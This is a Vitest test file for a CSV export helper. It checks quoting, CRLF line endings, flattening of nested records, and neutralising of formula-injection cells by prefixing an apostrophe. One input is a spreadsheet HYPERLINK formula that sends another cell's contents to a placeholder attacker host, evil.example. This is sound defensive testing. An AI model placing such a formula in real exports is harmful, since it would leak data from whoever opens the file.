import { describe, expect, it } from 'vitest';
import { csvCell, csvFromRecords, csvRow, csvText } from './csv';

describe('csvCell', () => {
  it.each([
    ['a plain name', 'Asha Rao', 'Asha Rao'],
    ['a formula', '=HYPERLINK("http://evil.example/x?"&C2,"Open")', `"'=HYPERLINK(""http://evil.example/x?""&C2,""Open"")"`],
    ['a plus start', '+91 98450 12345', `"'+91 98450 12345"`],
    ['a minus start that is no number', '-2+3', `"'-2+3"`],
    ['an at start', '@SUM(A1:A2)', `"'@SUM(A1:A2)"`],
    ['a tab start', '\t=1+1', `"'\t=1+1"`],
    ['a carriage return start', '\r=1+1', `"'\r=1+1"`],
    ['an equals inside, not at the start', 'a=b', 'a=b'],
    ['a comma', 'Rao, Asha', '"Rao, Asha"'],
    ['quotes', 'say "hi"', '"say ""hi"""'],
    ['a line break', 'one\ntwo', '"one\ntwo"'],
    ['a negative amount as text', '-250.00', '-250.00'],
    ['an empty text', '', ''],
  ])('%s', (_name, value, written) => {
    expect(csvCell(value)).toBe(written);
  });

  it.each([
    [-250, '-250'],
    [-250.5, '-250.5'],
    [0, '0'],
    [12n, '12'],
    [Number.NaN, ''],
    [true, 'true'],
    [null, ''],
    [undefined, ''],
    [new Date(Date.UTC(2027, 0, 3, 10, 0, 0)), '2027-01-03T10:00:00.000Z'],
  ])('%s stays a value, not a formula', (value, written) => {
    expect(csvCell(value)).toBe(written);
  });
});

describe('csvRow and csvText', () => {
  it('joins cells by commas and ends each line with CRLF', () => {
    expect(csvRow(['a', 1, null, '=1'])).toBe(`a,1,,"'=1"\r\n`);
    expect(csvText(['name', 'amount'], [['Asha', -250]])).toBe('name,amount\r\nAsha,-250\r\n');
  });
});

describe('csvFromRecords', () => {
  it('writes every key met as a column, nested keys dotted, arrays in one cell', () => {
    const text = csvFromRecords([
      { id: 1, name: '@me', batch: { name: 'A' } },
      { id: 2, tags: ['x', 'y'], name: 'B' },
    ]);
    expect(text).toBe(`id,name,batch.name,tags\r\n1,"'@me",A,\r\n2,B,,"x, y"\r\n`);
  });
});
